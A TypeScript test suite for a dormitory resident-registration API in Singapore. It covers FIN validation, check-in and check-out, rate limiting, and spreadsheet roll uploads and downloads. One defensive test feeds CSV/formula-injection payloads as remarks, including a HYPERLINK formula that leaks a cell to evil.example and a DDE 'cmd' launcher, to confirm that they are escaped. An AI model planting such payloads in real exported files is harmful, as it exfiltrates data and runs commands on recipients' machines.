import { brotliDecompressSync, gunzipSync } from 'node:zlib';
import { sql } from 'kysely';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { buildAdminWorld, FINS, readXlsx, registerBody, registerIn, xlsxBase64, type AdminWorld } from './adminWorld.js';
import { API, buildTestApp, call, type Session, type TestContext } from './helpers.js';

let ctx: TestContext;
let w: AdminWorld;
beforeEach(async () => {
  ctx = await buildTestApp();
  w = await buildAdminWorld(ctx);
});
afterEach(async () => ctx.close());

const uid = (who: Session) => String(who.userId);
const dormitories = (who: Session, path = 'resident/getofficerdormitories') => call(ctx, path, { UserId: uid(who) }, who.headers);
const count = async (who: Session, siteId: number) =>
  (await call(ctx, 'resident/getregisteredcount', { UserId: uid(who), SiteId: siteId }, who.headers)).data.TotalResidents;
const registered = (who: Session, fin: string) => call(ctx, 'resident/isfinnumberregistered', { FinNumber: fin }, who.headers);
const search = (who: Session, siteId: number, fields: Partial<Record<'FinNo' | 'FloorNo' | 'BlockNo' | 'UnitNo', string>>, PageNumber = 1) =>
  call(ctx, 'resident/searchregisterinoutrecords', { UserId: uid(who), SiteId: siteId, FinNo: '', FloorNo: '', BlockNo: '', UnitNo: '', PageNumber, Count: 10, ...fields }, who.headers);
const check = (who: Session, siteId: number, fin: string, isIn: boolean) =>
  call(ctx, 'resident/checkinout', { CreatedBy: uid(who), SiteId: siteId, Fin: fin, IsCheckIn: isIn }, who.headers);

describe('dormitory list', () => {
  it("gives the operator's dormitories with today's figures (Singapore day) and the TMS flag", async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    await registerIn(ctx, w.operatorA, w.siteA, FINS.t1);
    await call(ctx, 'resident/registerinout', registerBody(w.operatorA, w.siteA, FINS.t1, { IsRegisterIn: false }), w.operatorA.headers);
    await check(w.operatorA, w.siteA, FINS.s1, false);

    const today = (await dormitories(w.operatorA)).data;
    expect(today).toEqual([
      { SiteId: w.siteA, DormitoryType: 'Purpose-Built Dormitory', Address: '1 Alpha Road, Singapore 600001', TotalResidents: 1, RegisteredIn: 2, RegisteredOut: 1, CheckedIn: 0, CheckedOut: 1, BlockNumber: '7', DormIdExists: true },
      expect.objectContaining({ SiteId: w.siteTms, TotalResidents: 0, DormIdExists: false }),
    ]);
    expect((await dormitories(w.operatorA, 'resident/getofficercheckindormitories')).data).toEqual(today);
    expect((await dormitories(w.operatorB)).data.map((d: { SiteId: number }) => d.SiteId)).toEqual([w.siteB]);

    // 02:00 UTC is 10:00 in Singapore; 14 hours later it is the next Singapore day.
    ctx.clock.advance(14 * 3_600_000);
    expect((await dormitories(w.operatorA)).data[0]).toMatchObject({ TotalResidents: 1, RegisteredIn: 0, RegisteredOut: 0, CheckedOut: 0 });
  });
});

describe('registration in and out by FIN', () => {
  it.each([
    ['a wrong check letter', 'S1234567A'],
    ['eight characters', 'S123456D'],
    ['a letter among the digits', 'S12345X7D'],
    ['an unknown prefix', 'A1234567D'],
  ])('refuses a FIN with %s', async (_case, fin) => {
    const res = await call(ctx, 'resident/registerinout', registerBody(w.operatorA, w.siteA, fin), w.operatorA.headers);
    expect(res).toMatchObject({ msg: 2, data: 'You have entered an invalid FIN number' });
  });

  it.each([...Object.values(FINS), FINS.g1.toLowerCase()])('registers %s, stored in capitals', async (fin) => {
    const record = await registerIn(ctx, w.operatorA, w.siteA, fin);
    expect(record).toMatchObject({ Fin: fin.toUpperCase(), SiteId: w.siteA, BlockNo: '7', FloorNo: '03', UnitNo: '12', RegisterOutDate: null });
    expect(record.RegisterInDate).toBe(ctx.clock.now().toISOString());
  });

  it.each([
    ['a hash in the block', { BlockNumber: '7#' }, 'Pipe |, Hex # and Hyphen – characters are not allowed for block'],
    ['a hyphen in the floor', { FloorNumber: '0-3' }, 'Only alphabets and numbers are allowed for floor and unit'],
  ])('refuses %s', async (_case, fields, text) => {
    const res = await call(ctx, 'resident/registerinout', registerBody(w.operatorA, w.siteA, FINS.s1, fields), w.operatorA.headers);
    expect(res).toMatchObject({ msg: 2, data: text });
  });

  it('drops spaces in floor and unit and keeps those of the block', async () => {
    const record = await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { BlockNumber: '7 A', FloorNumber: '1 2', UnitNumber: ' 3 ' });
    expect(record).toMatchObject({ BlockNo: '7 A', FloorNo: '12', UnitNo: '3' });
  });

  it('registers the same FIN again in the same dormitory as a correction, not a second resident', async () => {
    const first = await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    const again = await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { UnitNumber: '14' });
    expect(again).toMatchObject({ RegisterId: first.RegisterId, UnitNo: '14' });
    expect(await count(w.operatorA, w.siteA)).toBe(1);
  });

  it('moves a worker registered in another group\'s dormitory, ending that stay, and tells only where it was', async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { Remarks: 'bed 4' });
    // Whoever asks learns whether and where, nothing of the unit, dates or remarks.
    expect((await registered(w.operatorB, FINS.s1)).data).toEqual({ IsRegistered: true, Record: { SiteId: w.siteA } });
    expect((await registered(w.operatorA, FINS.s1)).data).toEqual({ IsRegistered: true, Record: { SiteId: w.siteA } });

    ctx.clock.advanceMinutes(5);
    await registerIn(ctx, w.operatorB, w.siteB, FINS.s1);
    expect(await count(w.operatorA, w.siteA)).toBe(0);
    expect(await count(w.operatorB, w.siteB)).toBe(1);
    const history = (await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data;
    expect(history).toEqual([expect.objectContaining({ RegisterOutDate: ctx.clock.now().toISOString() })]);
    expect((await registered(w.operatorA, FINS.s1)).data.Record.SiteId).toBe(w.siteB);
  });

  it('answers at most the FIN look-up limit per operator in a minute', async () => {
    const answers = [];
    for (let i = 0; i < 31; i += 1) answers.push(await registered(w.operatorB, FINS.s1));
    expect(answers.slice(0, 30).every((a) => a.msg === 1)).toBe(true);
    expect(answers[30]).toMatchObject({ msg: 2, data: 'Too many FIN checks in a minute. Please wait a minute and try again.' });
    // Another operator has a limit of their own, and past the minute the first may ask again.
    expect((await registered(w.operatorA, FINS.s1)).msg).toBe(1);
    ctx.clock.advance(61_000);
    expect((await registered(w.operatorB, FINS.s1)).msg).toBe(1);
  });

  it('registers out a resident of this dormitory only', async () => {
    const out = (who: Session, siteId: number) =>
      call(ctx, 'resident/registerinout', registerBody(who, siteId, FINS.s1, { IsRegisterIn: false, FloorNumber: '', UnitNumber: '' }), who.headers);
    expect(await out(w.operatorA, w.siteA)).toMatchObject({ msg: 2, data: 'This FIN number is not registered in this dormitory.' });
    await registerIn(ctx, w.operatorB, w.siteB, FINS.s1);
    expect((await out(w.operatorA, w.siteA)).msg).toBe(2);
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    const res = await out(w.operatorA, w.siteA);
    expect(res).toMatchObject({ msg: 1, data: { Fin: FINS.s1, FloorNo: '03', UnitNo: '12', RegisterOutDate: ctx.clock.now().toISOString() } });
    expect(await registered(w.operatorA, FINS.s1)).toMatchObject({ msg: 1, data: { IsRegistered: false, Record: null } });
  });

  it('refuses registration in a dormitory whose roll is kept in the TMS, but records its check in and out', async () => {
    const res = await call(ctx, 'resident/registerinout', registerBody(w.operatorA, w.siteTms, FINS.s1), w.operatorA.headers);
    expect(res.msg).toBe(2);
    expect(res.data).toMatch(/Tenant Management System/);
    await ctx.db.kysely.insertInto('residents').values({
      site_id: w.siteTms, fin: FINS.s1, block_number: '1', floor_number: '1', unit_number: '1', is_clean_block: 0, remarks: '',
      is_register_in: 1, register_in_at: null, register_out_at: null, created_by: w.operatorA.userId, created: '2026-01-01T00:00:00.000Z', updated: '2026-01-01T00:00:00.000Z',
    }).execute();
    expect((await check(w.operatorA, w.siteTms, FINS.s1, true)).msg).toBe(1);
  });
});

describe('register records', () => {
  it('updates a record; a FIN registered elsewhere is refused', async () => {
    const record = await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    await registerIn(ctx, w.operatorB, w.siteB, FINS.t1);
    const update = (fields: Record<string, unknown>) =>
      call(ctx, 'resident/updateregisterinout', {
        RegisterId: record.RegisterId, CreatedBy: uid(w.operatorA), Fin: FINS.s1, FloorNumber: '05', BlockNumber: '8',
        UnitNumber: '21', IsCleanBlock: true, Remarks: 'moved room', ...fields,
      }, w.operatorA.headers);
    expect(await update({})).toMatchObject({ msg: 1, data: { RegisterId: record.RegisterId, BlockNo: '8', FloorNo: '05', UnitNo: '21', IsCleanBlock: true, Remarks: 'moved room' } });
    expect(await update({ Fin: FINS.t1 })).toMatchObject({ msg: 2, data: 'This FIN number is already registered in a dormitory.' });
    expect(await update({ Fin: 'S1234567A' })).toMatchObject({ msg: 2, data: 'You have entered an invalid FIN number' });
    expect((await search(w.operatorA, w.siteA, {})).data).toEqual([expect.objectContaining({ Fin: FINS.s1, UnitNo: '21' })]);
  });

  it('lists the registered workers in pages of 10, latest first, and searches by any field', async () => {
    const all = [FINS.s1, FINS.t1, FINS.f1, FINS.g1, FINS.m1, FINS.s2, FINS.s3, FINS.s4, FINS.s5];
    for (const [i, fin] of all.entries()) {
      await registerIn(ctx, w.operatorA, w.siteA, fin, { FloorNumber: String(i % 3), UnitNumber: `U${i}` });
      ctx.clock.advanceMinutes(1);
    }
    const pageOf = (n: number, Count = 4) =>
      call(ctx, 'resident/getregisterinlist', { UserId: uid(w.operatorA), DormSiteId: w.siteA, PageNumber: n, Count }, w.operatorA.headers);
    const pages = [(await pageOf(1)).data, (await pageOf(2)).data, (await pageOf(3)).data, (await pageOf(4)).data];
    expect(pages.map((p) => p.length)).toEqual([4, 4, 1, 0]);
    expect(pages.flat().map((r: { Fin: string }) => r.Fin)).toEqual([...all].reverse());

    expect((await search(w.operatorA, w.siteA, { FloorNo: '1' })).data.map((r: { UnitNo: string }) => r.UnitNo).sort()).toEqual(['U1', 'U4', 'U7']);
    expect((await search(w.operatorA, w.siteA, { FinNo: 's1234' })).data.map((r: { Fin: string }) => r.Fin)).toEqual([FINS.s1]);
    expect((await search(w.operatorA, w.siteA, { UnitNo: '%' })).data).toEqual([]);
    expect((await search(w.operatorA, w.siteA, {})).data).toHaveLength(9);
    expect((await search(w.operatorB, w.siteB, {})).data).toEqual([]);
  });
});

describe('daily check in and out', () => {
  it("records movements of the dormitory's residents and lists today's", async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    expect((await check(w.operatorA, w.siteA, FINS.t1, true))).toMatchObject({ msg: 2, data: 'This FIN number is not registered in this dormitory.' });
    expect((await check(w.operatorA, w.siteA, 'S1234567A', true)).data).toBe('You have entered an invalid FIN number');

    const out = await check(w.operatorA, w.siteA, FINS.s1.toLowerCase(), false);
    expect(out).toMatchObject({ msg: 1, data: [{ Fin: FINS.s1, CheckInDate: null, CheckOutDate: ctx.clock.now().toISOString() }] });
    ctx.clock.advanceMinutes(30);
    await check(w.operatorA, w.siteA, FINS.s1, true);

    const countOf = async () =>
      (await call(ctx, 'resident/getcheckedinoutcount', { UserId: uid(w.operatorA), SiteId: w.siteA }, w.operatorA.headers)).data.CheckInOutCount;
    const list = () => call(ctx, 'resident/getcheckinoutlist', { UserId: uid(w.operatorA), DormSiteId: w.siteA, PageNumber: 1, Count: 10 }, w.operatorA.headers);
    expect(await countOf()).toBe(2);
    expect((await list()).data.map((r: { CheckInDate: string | null }) => r.CheckInDate !== null)).toEqual([true, false]);

    const byFin = (fin: string) =>
      call(ctx, 'resident/searchcheckinoutrecords', { UserId: uid(w.operatorA), SiteId: w.siteA, Fin: fin, PageNumber: 1, Count: 10 }, w.operatorA.headers);
    ctx.clock.advanceDays(1);
    expect(await countOf()).toBe(0);
    expect((await list()).data).toEqual([]);
    expect((await byFin(FINS.s1)).data).toHaveLength(2);
    expect((await byFin('')).data).toHaveLength(2);
    expect((await byFin(FINS.t1)).data).toEqual([]);
  });
});

describe('nominal roll and batch de-registration sheets', () => {
  const uploadNominals = (who: Session, siteId: number, base64: string) =>
    call(ctx, 'resident/uploadnominals', { UploadedBy: uid(who), NominalsBase64: base64, SiteId: siteId }, who.headers);
  const uploadOut = (who: Session, siteId: number, base64: string) =>
    call(ctx, 'resident/uploadregisterout', { UploadedBy: uid(who), RegisterOutBase64: base64, SiteId: siteId }, who.headers);

  it('registers every good row and answers one result row per sheet row: what happened and why', async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.t1);
    await registerIn(ctx, w.operatorB, w.siteB, FINS.f1);
    const sheet = await xlsxBase64([
      ['FIN', 'Block', 'Floor', 'Unit', 'Remarks'],
      [FINS.s1, '7', '03', '12', 'new'],
      [FINS.t1, '7', 4, 15, ''],
      [FINS.f1, '8', '01', '01', ''],
      ['S1234567A', '7', '1', '1', ''],
      [FINS.s1.toLowerCase(), '7', '1', '1', ''],
      [FINS.g1, '7-B', '1', '1', ''],
      ['', '7', '1', '1', 'no fin'],
    ]);
    const res = await uploadNominals(w.operatorA, w.siteA, sheet);
    expect(res.msg).toBe(1);
    const rows = await readXlsx(res.data.NominalsBase64);
    expect(rows[0]).toEqual(['Row', 'FIN', 'Block', 'Floor', 'Unit', 'Remarks', 'Outcome', 'Details']);
    // The row as it was sent (by its sheet row number), then the outcome and the reason.
    expect(rows[1]).toEqual(['2', FINS.s1, '7', '03', '12', 'new', 'Registered in']);
    expect(rows.slice(1).map((r) => [r[0], r[6], r[7]])).toEqual([
      ['2', 'Registered in', undefined],
      ['3', 'Updated, already registered in this dormitory', undefined],
      ['4', 'Registered in, moved from another dormitory', 'Registered out of Beta'],
      ['5', 'Refused', 'Not a valid FIN: a letter, 7 digits and the matching check letter, for example S1234567D'],
      ['6', 'Refused', 'The same FIN is on row 2; only that row is applied'],
      ['7', 'Refused', 'Pipe |, Hex # and Hyphen – characters are not allowed for block'],
      ['8', 'Refused', 'The FIN is empty'],
    ]);
    expect(await readXlsx(res.data.NominalsBase64, 'Summary')).toEqual([
      ['Outcome', 'Rows'],
      ['Registered in', '1'],
      ['Registered in, moved from another dormitory', '1'],
      ['Updated, already registered in this dormitory', '1'],
      ['Refused', '4'],
      ['All rows', '7'],
    ]);
    expect(await count(w.operatorA, w.siteA)).toBe(3);
    expect(await count(w.operatorB, w.siteB)).toBe(0);
    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.t1 })).data[0]).toMatchObject({ FloorNo: '4', UnitNo: '15' });
  });

  it('gives the larger database cache of a sheet upload back once answered (SQLite)', async () => {
    if (ctx.db.engine !== 'sqlite') return;
    const cacheSize = async () => (await sql<{ cache_size: number }>`pragma cache_size`.execute(ctx.db.kysely)).rows[0]!.cache_size;
    const usual = await cacheSize();
    const sheet = await xlsxBase64([['FIN', 'Block', 'Floor', 'Unit'], [FINS.s1, '7', '1', '1']]);
    expect((await uploadNominals(w.operatorA, w.siteA, sheet)).msg).toBe(1);
    // Queued behind the upload's own statements on the one connection.
    expect(await cacheSize()).toBe(usual);
  });

  it.each([
    ['br', brotliDecompressSync],
    ['gzip', gunzipSync],
  ])('sends the result sheet compressed for Accept-Encoding %s, whole', async (encoding, decompress) => {
    const rows = [['FIN', 'Block', 'Floor', 'Unit'], ...Array.from({ length: 300 }, (_, i) => [`S${String(1000000 + i)}A`, '7', '1', String(i)])];
    const res = await ctx.app.inject({
      method: 'POST',
      url: `${API}/resident/uploadnominals`,
      headers: { 'content-type': 'application/json', 'accept-encoding': encoding, ...w.operatorA.headers },
      payload: JSON.stringify({ UploadedBy: uid(w.operatorA), SiteId: w.siteA, NominalsBase64: await xlsxBase64(rows) }),
    });
    expect(res.headers['content-encoding']).toBe(encoding);
    const plain = decompress(res.rawPayload).toString();
    // Base64 of a workbook: a quarter or so comes off.
    expect(res.rawPayload.length).toBeLessThan(plain.length * 0.8);
    const answer = JSON.parse(plain) as { msg: number; data: { NominalsBase64: string } };
    expect(answer.msg).toBe(1);
    expect(await readXlsx(answer.data.NominalsBase64)).toHaveLength(rows.length);
  });

  it('registers out the listed residents and says which rows were not residents', async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1);
    await registerIn(ctx, w.operatorA, w.siteA, FINS.f1, { Remarks: 'bed 4' });
    await registerIn(ctx, w.operatorB, w.siteB, FINS.t1);
    const res = await uploadOut(
      w.operatorA,
      w.siteA,
      await xlsxBase64([['FIN', 'Remarks'], [FINS.s1, 'left'], [FINS.t1, ''], ['x', ''], [FINS.f1, '']]),
    );
    expect(res.msg).toBe(1);
    expect(await readXlsx(res.data.RegisterOutBase64)).toEqual([
      ['Row', 'FIN', 'Remarks', 'Outcome', 'Details'],
      ['2', FINS.s1, 'left', 'Registered out'],
      ['3', FINS.t1, '', 'Refused', 'Not registered in this dormitory'],
      ['4', 'x', '', 'Refused', 'Not a valid FIN: a letter, 7 digits and the matching check letter, for example S1234567D'],
      ['5', FINS.f1, '', 'Registered out'],
    ]);
    expect(await count(w.operatorA, w.siteA)).toBe(0);
    expect(await count(w.operatorB, w.siteB)).toBe(1);
    // Remarks given replace the stay's remarks; a row without remarks keeps them.
    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data[0].Remarks).toBe('left');
    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.f1 })).data[0].Remarks).toBe('bed 4');
    const upload = await ctx.db.kysely.selectFrom('sheet_uploads').select(['inserted_count', 'existing_count']).where('kind', '=', 'registerout').executeTakeFirstOrThrow();
    expect(upload).toEqual({ inserted_count: 2, existing_count: 2 });
  });

  it('writes formula-looking texts so no spreadsheet program runs them, in the result sheet and the downloaded roll', async () => {
    const texts = ['=HYPERLINK("http://evil.example/?"&A2,"Click")', "=cmd|' /C calc'!A0", '+1+2', '-3', '@SUM(A1)', 'plain - text'];
    const fins = [FINS.s1, FINS.t1, FINS.f1, FINS.g1, FINS.m1, FINS.s2];
    const res = await uploadNominals(w.operatorA, w.siteA, await xlsxBase64([['FIN', 'Block', 'Floor', 'Unit', 'Remarks'], ...fins.map((fin, i) => [fin, '7', '1', String(i + 1), texts[i]!])]));
    expect(res.msg).toBe(1);
    const guarded = texts.map((t) => (/^[=+\-@]/.test(t) ? `'${t}` : t));
    expect((await readXlsx(res.data.NominalsBase64)).slice(1).map((r) => r[5])).toEqual(guarded);

    const download = await ctx.app.inject({
      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorA), token: w.operatorA.token },
    });
    const roll = await readXlsx(download.rawPayload);
    expect(roll.slice(1).map((r) => r[5])).toEqual(guarded);
    // Stored as typed, and a downloaded roll sent back keeps the texts as they were.
    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data[0].Remarks).toBe(texts[0]);
    expect((await uploadNominals(w.operatorA, w.siteA, download.rawPayload.toString('base64'))).msg).toBe(1);
    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.t1 })).data[0].Remarks).toBe(texts[1]);
  });

  it('downloads the roll in the columns the upload reads, so it can be sent back', async () => {
    await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { Remarks: 'bed 4' });
    await registerIn(ctx, w.operatorA, w.siteA, FINS.t1, { IsCleanBlock: true });
    const download = await ctx.app.inject({
      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorA), token: w.operatorA.token },
    });
    expect(download.statusCode).toBe(200);
    expect(download.headers['content-type']).toContain('spreadsheetml');
    const rows = await readXlsx(download.rawPayload);
    expect(rows.slice(0, 3).map((r) => r.slice(0, 6))).toEqual([
      ['FIN', 'Block', 'Floor', 'Unit', 'Clean Block', 'Remarks'],
      [FINS.s1, '7', '03', '12', 'N', 'bed 4'],
      [FINS.t1, '7', '03', '12', 'Y', ''],
    ]);
    const back = await uploadNominals(w.operatorA, w.siteA, download.rawPayload.toString('base64'));
    expect((await readXlsx(back.data.NominalsBase64)).slice(1).map((r) => r[8])).toEqual(['Updated, already registered in this dormitory', 'Updated, already registered in this dormitory']);
    // Each stay kept its own unit, clean-block flag and remarks through the update.
    const again = await ctx.app.inject({
      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorA), token: w.operatorA.token },
    });
    expect((await readXlsx(again.rawPayload)).map((r) => r.slice(0, 6))).toEqual(rows.map((r) => r.slice(0, 6)));

    const refused = await ctx.app.inject({
      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorB), token: w.operatorB.token },
    });
    expect(refused.json()).toMatchObject({ msg: 2, data: 'This dormitory is not one of yours.' });
  });

  it('answers a sheet that runs past the time limit with HTTP 504 and registers none of it', async () => {
    const rows: (string | number)[][] = [['FIN', 'Block', 'Floor', 'Unit'], [FINS.s1, '7', '1', '1'], [FINS.t1, '7', '1', '2']];
    let t = ctx.clock.now().getTime();
    const sheet = await xlsxBase64(rows);
    // From here each reading of the clock is 30 s later.
    ctx.config.now = () => new Date((t += 30_000));
    const res = await uploadNominals(w.operatorA, w.siteA, sheet);
    expect(res).toMatchObject({ status: 504, msg: 2, data: 'Request failed with timeout error. Please upload your file in batches.' });
    expect(await ctx.db.kysely.selectFrom('residents').selectAll().execute()).toEqual([]);
    expect(await ctx.db.kysely.selectFrom('register_audit').selectAll().execute()).toEqual([]);
    expect(await ctx.db.kysely.selectFrom('register_audit_notes').selectAll().execute()).toEqual([]);
  });

  it('refuses a sheet without the FIN column', async () => {
    const res = await uploadNominals(w.operatorA, w.siteA, await xlsxBase64([['Name', 'Block', 'Floor', 'Unit'], ['Ali', '7', '1', '1']]));
    expect(res).toMatchObject({ msg: 2, data: 'The sheet has no "FIN" column. Please use the template file.' });
  });
});
